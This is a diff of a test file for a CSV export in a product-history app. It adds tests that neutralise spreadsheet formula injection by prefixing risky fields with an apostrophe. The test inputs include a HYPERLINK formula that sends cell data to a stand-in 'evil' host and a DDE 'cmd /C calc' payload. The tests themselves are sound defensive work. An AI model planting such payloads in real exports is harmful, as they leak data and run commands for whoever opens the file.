@@ -26,6 +26,29 @@ describe('csvField', () => {
   ])('writes %s', (_case, value, written) => {
     expect(csvField(value)).toBe(written);
   });
+
+  it.each<[string, string, string]>([
+    [
+      '=',
+      '=HYPERLINK("http://evil/?"&A1,"Click")',
+      `"'=HYPERLINK(""http://evil/?""&A1,""Click"")"`,
+    ],
+    ['+', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['-', '-2+3', "'-2+3"],
+    ['@', '@SUM(1+1)', "'@SUM(1+1)"],
+    ['a tab', '\t=1+2', "'\t=1+2"],
+    ['a carriage return', '\r=1+2', `"'\r=1+2"`],
+  ])('writes a field starting with %s as text, behind an apostrophe', (_case, value, written) => {
+    expect(csvField(value)).toBe(written);
+    expect(parseCsv(`${written}\r\n`)).toEqual([[`'${value}`]]);
+  });
+
+  it.each([
+    ['a = inside', 'a=1', 'a=1'],
+    ['a minus inside', '4 - 5 g', '4 - 5 g'],
+  ])('leaves %s as it is', (_case, value, written) => {
+    expect(csvField(value)).toBe(written);
+  });
 });
 
 describe('historyCsv', () => {
@@ -62,7 +85,8 @@ describe('historyCsv', () => {
       ],
       [
         '8480000202109',
-        'Yogur "natural", 0%\nsin azúcar',
+        // A line break is a control character: the export writes it as a space.
+        'Yogur "natural", 0% sin azúcar',
         'Hacendado',
         '4 x 125 g',
         'A',
@@ -82,6 +106,21 @@ describe('historyCsv', () => {
     const csv = historyCsv([old], texts);
     expect(csv.endsWith('\r\n')).toBe(true);
     expect(csv.split('\r\n')).toHaveLength(3);
+  });
+
+  it('writes hostile names, brands, quantities and codes so that no cell starts a formula', () => {
+    const hostile = aProduct('=1+2', {
+      name: '=HYPERLINK("http://evil/?"&A1,"Click")',
+      brand: "+cmd|' /C calc'!A0",
+      quantity: '\u202e@SUM(1+1)',
+    });
+    const tabbed = aProduct('4000000000006', { name: '\tNutella\u0007', brand: '\r-Ferrero' });
+    const [, ...rows] = parseCsv(historyCsv([hostile, tabbed], texts));
+    expect(rows.map((row) => row.slice(0, 4))).toEqual([
+      ['12', `'=HYPERLINK("http://evil/?"&A1,"Click")`, "'+cmd|' /C calc'!A0", "'@SUM(1+1)"],
+      ['4000000000006', 'Nutella', "'-Ferrero", ''],
+    ]);
+    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
   });
 
   it('writes only the header for an empty history', () => {
